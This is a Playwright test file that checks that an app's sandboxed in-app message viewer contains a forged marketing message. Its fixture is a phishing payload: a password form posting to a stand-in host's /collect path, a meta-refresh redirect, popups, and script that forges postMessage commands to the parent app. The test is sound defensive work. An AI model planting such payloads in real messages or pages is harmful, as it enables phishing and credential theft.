import { expect, test, type Page, type Request } from './fixtures';
import { DEMO_MEMBER } from '../sandbox/seed/demo_member';
import { takeConsoleFaults } from './console_faults';
import { resetSandbox, SANDBOX, waitForAnimations, waitForPageSettled } from './helpers';
import { homeScreen, openSignin, sandboxRequests, screenshotSettled, signIn } from './signin_helpers';
import type {} from '../src/testing/e2e_hooks';

// What a forged message tries: every address on this host stands for the attacker's.
const HOSTILE_HOST = 'phish.test';
const HOSTILE_HTML =
  '<h1 id="title">Your spring offer</h1>' +
  `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refreshed">` +
  `<form id="form" action="https://${HOSTILE_HOST}/collect" method="post">` +
  '<input id="typed" name="password" aria-label="Password"><button id="send" type="submit">Send</button></form>' +
  `<button id="popup" onclick="window.open('https://${HOSTILE_HOST}/popup')">Open</button>` +
  '<script>' +
  `window.open('https://${HOSTILE_HOST}/script-popup');` +
  "parent.postMessage({ type: 'tyx-in-app-message-link', url: 'iterable://delete' }, '*');" +
  "parent.postMessage({ source: 'tyx-web-view', kind: 'url', text: 'iterable://delete' }, '*');" +
  '</script>' +
  `<p><a id="foreign" href="https://${HOSTILE_HOST}/?x=.tyx.example">Claim it</a></p>` +
  '<p><a id="product" href="https://www.tyx.example/reports">Open reports</a></p>' +
  '<p><a id="dismiss" href="iterable://dismiss">Close</a> <a id="delete" href="iterable://delete">Delete</a></p>';

async function deliver(page: Page, html: string): Promise<void> {
  const answer = await page.request.post(`${SANDBOX}/__control/in-app-messages`, {
    data: { email: DEMO_MEMBER.email, messages: [{ messageId: 'hostile', title: 'Spring offer', html }] },
  });
  expect(answer.ok()).toBe(true);
}

function stack(page: Page): Promise<string[]> {
  return page.evaluate(() => window.tyxE2eNavigation!.stack());
}

/** The marketing events the app reported, by path. */
async function marketingEvents(page: Page): Promise<string[]> {
  return (await sandboxRequests(page))
    .map((request) => request.path)
    .filter((path) => path.startsWith('/marketing/api/events/'))
    .map((path) => path.slice('/marketing/api/events/'.length));
}

/** Signs the demo member in: the home shell fetches the member's mailbox and shows the message in its sheet. */
async function showMessage(page: Page): Promise<void> {
  await openSignin(page);
  await signIn(page, DEMO_MEMBER.email, DEMO_MEMBER.password);
  await expect(homeScreen(page)).toBeVisible();
  await waitForPageSettled(page);
  const sheet = page.getByTestId('web_view_sheet');
  await expect(sheet.getByTestId('web_view_title')).toHaveText('Spring offer');
  await expect(message(page).locator('#title')).toBeVisible();
  await waitForAnimations(page);
}

function message(page: Page) {
  return page.getByTestId('web_view_sheet').frameLocator('iframe');
}

test.beforeEach(async ({ page }) => {
  await resetSandbox(page);
});

test('a hostile message reaches nothing outside its frame and leaves the page stack as it was', async ({
  page,
  context,
  consoleFaults,
}) => {
  // Every address of the attacker's host answers here, so a request that leaves is seen, not lost.
  const hostile: Request[] = [];
  await context.route(`https://${HOSTILE_HOST}/**`, (route) => {
    hostile.push(route.request());
    return route.fulfill({ contentType: 'text/html', body: '<p>phished</p>' });
  });
  await context.route('https://www.tyx.example/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<p>reports</p>' }),
  );
  const opened: string[] = [];
  context.on('page', (tab) => opened.push(tab.url()));

  await deliver(page, HOSTILE_HTML);
  await showMessage(page);
  const pages = await stack(page);
  expect(pages).toEqual(['HomeView']);
  await screenshotSettled(page, 'in-app-message-hostile', page.getByTestId('web_view_sheet'));

  // Typed text is not posted anywhere, and the message's own popups do not open.
  await message(page).locator('#typed').fill('my password');
  await message(page).locator('#send').click();
  await message(page).locator('#popup').click();
  // A forged link report from outside the frame is not taken either.
  await page.evaluate(() =>
    window.postMessage({ type: 'tyx-in-app-message-link', url: 'iterable://delete' }, '*'),
  );

  // A link to another host opens outside the app, in the browser, and not in the frame.
  const outside = context.waitForEvent('page');
  await message(page).locator('#foreign').click();
  const tab = await outside;
  await expect.poll(() => tab.url()).toBe(`https://${HOSTILE_HOST}/?x=.tyx.example`);
  await tab.close();

  // A link to the product site is reported as a click and opens outside too.
  const product = context.waitForEvent('page');
  await message(page).locator('#product').click();
  await (await product).close();
  await expect.poll(() => marketingEvents(page)).toContain('trackInAppClick');

  // Only the member's own tap on the foreign link reached the attacker's host: no form post,
  // no refresh, no popup, and nothing from inside the frame.
  expect(hostile.map((request) => request.url())).toEqual([`https://${HOSTILE_HOST}/?x=.tyx.example`]);
  expect(hostile.every((request) => request.frame().page() !== page)).toBe(true);
  expect(opened).toHaveLength(2);
  await expect(message(page).locator('#title')).toBeVisible();
  expect(await marketingEvents(page)).not.toContain('inAppConsume');
  expect((await marketingEvents(page)).filter((event) => event === 'trackInAppClick')).toHaveLength(1);

  // The dismiss link closes the sheet itself; the screens under it stay.
  await message(page).locator('#dismiss').click();
  await expect(page.getByTestId('web_view_sheet')).toHaveCount(0);
  await waitForAnimations(page);
  expect(await stack(page)).toEqual(pages);
  await expect(homeScreen(page)).toBeVisible();
  await expect.poll(() => marketingEvents(page)).toContain('trackInAppClose');
  await expect.poll(() => marketingEvents(page)).toContain('trackInAppOpen');
  // The browser says what the frame blocked: the form's post and the message's inline handler.
  takeConsoleFaults(consoleFaults, [
    new RegExp(
      `^Blocked form submission to 'https://${HOSTILE_HOST}/collect' because the form's frame is sandboxed`,
    ),
    /^Executing inline event handler violates the following Content Security Policy directive/,
  ]);
});

test('the delete link deletes the message and closes its sheet, not the screen under it', async ({
  page,
}) => {
  await deliver(page, '<h1 id="title">Spring offer</h1><a id="delete" href="iterable://delete">Delete</a>');
  await showMessage(page);
  await message(page).locator('#delete').click();
  await expect(page.getByTestId('web_view_sheet')).toHaveCount(0);
  await waitForAnimations(page);
  expect(await stack(page)).toEqual(['HomeView']);
  await expect.poll(() => marketingEvents(page)).toContain('inAppConsume');
  expect(await marketingEvents(page)).not.toContain('trackInAppClose');
});
